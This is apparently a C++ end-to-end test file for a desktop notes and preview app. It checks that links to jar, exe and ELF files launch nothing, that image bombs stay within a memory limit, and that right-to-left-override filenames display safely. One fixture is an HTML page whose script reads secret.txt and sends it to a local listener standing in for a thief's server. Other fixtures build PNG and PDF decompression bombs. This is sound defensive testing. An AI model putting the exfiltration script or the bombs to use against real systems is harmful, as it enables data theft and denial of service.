// Hostile files through the built program: a recorder stands in as the desktop's default
// application for programs, folders and web links (in a private XDG home), a local listener on
// 127.0.0.1 stands in for a thief's server, and image bombs are measured by the peak memory of
// the program and its WebKit processes.

#include <dirent.h>

#include <cstdint>
#include <fstream>
#include <string>

#include "../../preview/PDFTestSupport.h"
#include "../LocalHTTPServer.h"
#include "AppEndToEndSupport.h"

#include <glib.h>

namespace appHostileFilesEndToEndTests {

namespace {

// A real grey PNG of `side` × `side` black pixels: a few hundred kilobytes that decode to side²
// bytes (four times that as the page draws them).
std::string pngBomb(std::uint32_t side) {
    using penvarro::test::bigEndian32, penvarro::test::pngChunk;
    const std::string header = bigEndian32(side) + bigEndian32(side) + std::string("\x08\x00\x00\x00\x00", 5);
    return std::string("\x89PNG\r\n\x1a\n", 8) + pngChunk("IHDR", header) +
           pngChunk("IDAT", penvarro::test::deflatedZeros(std::uint64_t{side} * (side + 1))) + pngChunk("IEND", "");
}

// A program path as one argument of a desktop entry's Exec line (the checkout may lie under a
// folder with a space): in double quotes, with the quoting characters escaped, and every
// backslash doubled again for the entry's own string escapes.
inline std::string desktopExecQuoted(const std::string& path) {
    std::string quoted = "\"";
    for (const char c : path) {
        if (c == '"' || c == '`' || c == '$' || c == '\\') quoted += "\\\\";
        quoted += c == '\\' ? std::string("\\\\") : std::string(1, c);
    }
    return quoted + "\"";
}

struct AppHostileFilesTest : AppEndToEndTest {
    fs::path recorded = dir / "recorded.txt";

    // A recorder as the desktop's default application for programs, folders and web and mail
    // links: whatever reaches it is written to `recorded`.
    void installRecorder() {
        const auto script = dir / "recorder";
        std::ofstream(script) << "#!/bin/sh\nfor a in \"$@\"; do echo \"$a\" >> '" << recorded.string() << "'; done\n";
        fs::permissions(script, fs::perms::owner_all);
        const auto applications = dir / "xdg-data" / "applications";
        fs::create_directories(applications);
        const std::vector<std::string> types{"application/x-java-archive",
                                             "application/java-archive",
                                             "application/x-ms-dos-executable",
                                             "application/x-msdownload",
                                             "application/vnd.microsoft.portable-executable",
                                             "application/x-executable",
                                             "application/x-sharedlib",
                                             "application/x-pie-executable",
                                             "application/x-desktop",
                                             "application/octet-stream",
                                             "inode/directory",
                                             "x-scheme-handler/http",
                                             "x-scheme-handler/https",
                                             "x-scheme-handler/mailto"};
        std::string mimeTypes, defaults;
        for (const auto& type : types) {
            mimeTypes += type + ";";
            defaults += type + "=penvarro-test-recorder.desktop\n";
        }
        std::ofstream(applications / "penvarro-test-recorder.desktop")
            << "[Desktop Entry]\nType=Application\nName=Recorder\nExec=" << desktopExecQuoted(script.string())
            << " %u\nNoDisplay=true\nMimeType=" << mimeTypes << "\n";
        fs::create_directories(dir / "xdg-config");
        for (const auto& list : {dir / "xdg-config" / "mimeapps.list", applications / "mimeapps.list"})
            std::ofstream(list) << "[Default Applications]\n" << defaults;
        extraEnvironment["XDG_CONFIG_HOME"] = (dir / "xdg-config").string();
    }

    std::string recordedText() const { return fs::exists(recorded) ? readText(recorded) : std::string(); }

    // Runs `gio open` on `target` with the program's desktop: the recorder must get it, or the
    // test would prove nothing.
    bool recorderAnswers(const fs::path& target) {
        std::vector<std::string> envText{"XDG_DATA_HOME=" + (dir / "xdg-data").string(),
                                         "XDG_CONFIG_HOME=" + (dir / "xdg-config").string(), "PATH=/usr/bin:/bin",
                                         "HOME=" + home.string(), "DBUS_SESSION_BUS_ADDRESS=" + bus->address()};
        std::vector<char*> envp;
        for (auto& entry : envText) envp.push_back(entry.data());
        envp.push_back(nullptr);
        std::string gio = "gio", open = "open", path = target.string();
        char* argv[] = {gio.data(), open.data(), path.data(), nullptr};
        pid_t pid = -1;
        if (posix_spawnp(&pid, "gio", nullptr, nullptr, argv, envp.data()) != 0) return false;
        ::waitpid(pid, nullptr, 0);
        return eventually([&] { return recordedText().find(target.filename().string()) != std::string::npos; }, 30s);
    }

    // Records and checks the peak resident memory of the program and its WebKit processes.
    void expectPeakMemoryBelowOneAndAHalfGiB(Program& program) {
        const long peak = processTreePeakKilobytes(program.pid());
        RecordProperty("peakKilobytes", static_cast<int>(peak));
        std::printf("peak resident memory of the program and its processes: %ld kB\n", peak);
        EXPECT_GT(peak, 0);
        EXPECT_LT(peak, 1536 * 1024) << "peak resident memory of the program and its processes, in kB";
    }
};

// One click on a wikilink to a jar, an exe or an ELF program, plain or with Ctrl, reveals the
// file in the sidebar; the desktop's application never hears of it.
TEST_F(AppHostileFilesTest, AWikilinkToAProgramRevealsItAndLaunchesNothing) {
    installRecorder();
    file("payload.jar", std::string("PK\3\4", 4));
    file("evil.exe", std::string("MZ\x90\0\3\0\0\0\4\0", 10));
    file("elf-binary", std::string("\x7f"
                                   "ELF\2\1\1\0\0\0\0\0\0\0\0\0\2\0\x3e\0",
                                   20));
    ::chmod((files / "elf-binary").c_str(), 0755);
    ASSERT_TRUE(recorderAnswers(files / "payload.jar")) << "the stand-in desktop application does not answer";
    fs::remove(recorded);
    for (const std::string target : {"payload.jar", "evil.exe", "elf-binary"}) {
        SCOPED_TRACE(target);
        // Every line one link whose label fills many rows of the window: a click almost anywhere
        // in the text lands on one. The caret waits on the title, away from every link: a link
        // under the caret is text to edit, not to follow.
        std::string label;
        while (label.size() < 600) label += target;
        std::string note = "# Programs\n\n";
        for (int line = 0; line < 20; ++line) note += "[[" + target + "|" + label + "]]\n";
        const auto notePath = file("note-" + target + ".md", note);
        // The folder and the note, as a user opens them; the last run's window is not restored.
        fs::remove(sessionFile());
        auto program = launch({files.string(), notePath.string()});
        ASSERT_TRUE(editorFocused(*program)) << program->log();
        const Window window = mainWindow(*program);
        ASSERT_NE(window, 0u);
        const auto [width, height] = keyboard.size(window);
        const std::string revealed = "revealed in the sidebar: " + target;
        // The index is built after the window shows, and a click may land between two links:
        // clicked again, a little lower each time, until a click reaches one.
        int y = height / 2;
        for (const auto& modifiers : {std::vector<KeySym>{XK_Control_L}, std::vector<KeySym>{}}) {
            const auto before = count(program->log(), revealed);
            ASSERT_TRUE(eventually([&] {
                y = y + 7 < height - 20 ? y + 7 : height / 3;
                keyboard.press({XK_Control_L}, XK_Home);
                keyboard.click(window, width / 2, y, modifiers);
                return eventually([&] { return count(program->log(), revealed) > before; }, 2s) || !program->running();
            })) << program->log();
        }
        EXPECT_TRUE(program->running()) << program->log();
        EXPECT_EQ(recordedText(), "") << "a program was handed to the desktop";
        quitAndExpectCleanExit(*program);
        EXPECT_EQ(recordedText(), "");
    }
}

// A previewed page reads a file of its folder and writes it into a link over the whole page: its
// scripts are off, so the user's click opens the link as written, and nothing reaches the
// listener or the browser with the file in it.
TEST_F(AppHostileFilesTest, AnHTMLPreviewCannotCarryAFileOfItsFolderOut) {
    installRecorder();
    penvarro::test::LocalHTTPServer server;
    server.respond(200, "got it", "text/plain");
    file("secret.txt", "the-secret-words");
    const std::string exfil = server.url("/exfil?d=");
    const std::string written = server.url("/written");
    file("page.html", "<!doctype html><html><body style='margin:0'>"
                      "<a id='out' href='" +
                          written +
                          "' style='position:fixed;inset:0;display:block;background:#eee'>page</a>"
                          "<script>fetch('secret.txt').then(r => r.text()).then(t => {"
                          " document.getElementById('out').href = '" +
                          exfil +
                          "' + encodeURIComponent(t);"
                          " fetch('" +
                          exfil + "' + t).catch(() => {}); });</script></body></html>");
    auto program = launch({(files / "page.html").string()});
    ASSERT_TRUE(eventuallyServing([&] {
        return program->log().find("[HTMLPreview] Scripts are off for page.html") != std::string::npos ||
               !program->running();
    })) << program->log();
    const Window window = mainWindow(*program);
    ASSERT_NE(window, 0u);
    const auto [width, height] = keyboard.size(window);
    // The click opens the link as the file wrote it, in the stand-in browser.
    ASSERT_TRUE(eventuallyServing([&] {
        keyboard.click(window, width / 2, height * 2 / 3);
        return eventuallyServing([&] { return recordedText().find("/written") != std::string::npos; }, 5s) ||
               !program->running();
    })) << program->log();
    EXPECT_EQ(recordedText().find("the-secret-words"), std::string::npos) << recordedText();
    EXPECT_EQ(recordedText().find("/exfil"), std::string::npos) << recordedText();
    EXPECT_EQ(server.requests().size(), 0u);
    EXPECT_TRUE(program->running()) << program->log();
}

// A 1 MB PDF whose first page draws a 24000 × 24000 image scaled past its pixels: the page shows
// a placeholder, and the program never decodes the image.
TEST_F(AppHostileFilesTest, APDFImageBombStaysAPlaceholderAndMemoryStaysLow) {
    std::ofstream(files / "bomb.pdf", std::ios::binary) << penvarro::test::imageBombPDF(24000, 8, 0);
    auto program = launch({(files / "bomb.pdf").string()});
    ASSERT_TRUE(program->logs("[PDFView] Showing bomb.pdf: 8 pages")) << program->log();
    ASSERT_TRUE(program->logs("its pages with images are not rendered")) << program->log();
    // Through every page and back, so that each is drawn.
    const Window window = mainWindow(*program);
    ASSERT_NE(window, 0u);
    keyboard.focus(window);
    for (int i = 0; i < 3; ++i) keyboard.press({XK_Control_L}, XK_End);
    keyboard.press({XK_Control_L}, XK_Home);
    ASSERT_TRUE(program->running()) << program->log();
    expectPeakMemoryBelowOneAndAHalfGiB(*program);
}

// A 500 KB PNG of 23000 × 23000 pixels referred to three times in a note: the editor's page is
// never given it, and the program with its WebKit processes stays small.
TEST_F(AppHostileFilesTest, AnEditorImageBombIsNeverGivenToThePage) {
    std::ofstream(files / "bomb.png", std::ios::binary) << pngBomb(23000);
    const auto note = file("note.md", "# Pictures\n\n![a](bomb.png)\n\n![b](bomb.png)\n\n![c](./bomb.png)\n");
    auto program = launch({note.string()});
    ASSERT_TRUE(editorFocused(*program)) << program->log();
    ASSERT_TRUE(program->logs("23000 x 23000 pixels, more than")) << program->log();
    ASSERT_TRUE(program->running()) << program->log();
    expectPeakMemoryBelowOneAndAHalfGiB(*program);
}

// Names that are not UTF-8, and names with a right-to-left override, show in their display form
// in the title and the Open Recent menu: no GLib critical (which ends the program here).
TEST_F(AppHostileFilesTest, NamesThatAreNotTextOrHideTheirExtensionShowVisibly) {
    extraEnvironment["G_DEBUG"] = "fatal-criticals";
    const auto latin1 = file("caf\xE9-notes.md", "# Latin-1 name\n");
    const auto reversed = file("rtl\xE2\x80\xAEgnp.md", "# Reversed\n");
    for (const auto& [path, title] : {std::pair{latin1, std::string("caf\xEF\xBF\xBD-notes.md")},
                                      std::pair{reversed, std::string("rtl\xEF\xBF\xBDgnp.md")}}) {
        auto program = launch({path.string()});
        ASSERT_TRUE(editorFocused(*program)) << program->log();
        const Window window = mainWindow(*program);
        ASSERT_TRUE(eventually([&] {
            return keyboard.title(window).find(title) != std::string::npos || !program->running();
        })) << keyboard.title(window)
            << "\n"
            << program->log();
        quitAndExpectCleanExit(*program);
    }
    // Both are in the recent list now: the next start builds Open Recent from them.
    const auto plain = file("plain.md", "# Plain\n");
    auto program = launch({plain.string()});
    ASSERT_TRUE(editorFocused(*program)) << program->log();
    // The list is newest first: the plain note, then the two others.
    ASSERT_TRUE(activateAction("openRecent", "1")) << program->log();
    ASSERT_TRUE(editorFocused(*program, 2)) << program->log();
    EXPECT_TRUE(program->running()) << program->exitDescription() << "\n" << program->log();
    quitAndExpectCleanExit(*program);
}

} // namespace

} // namespace appHostileFilesEndToEndTests
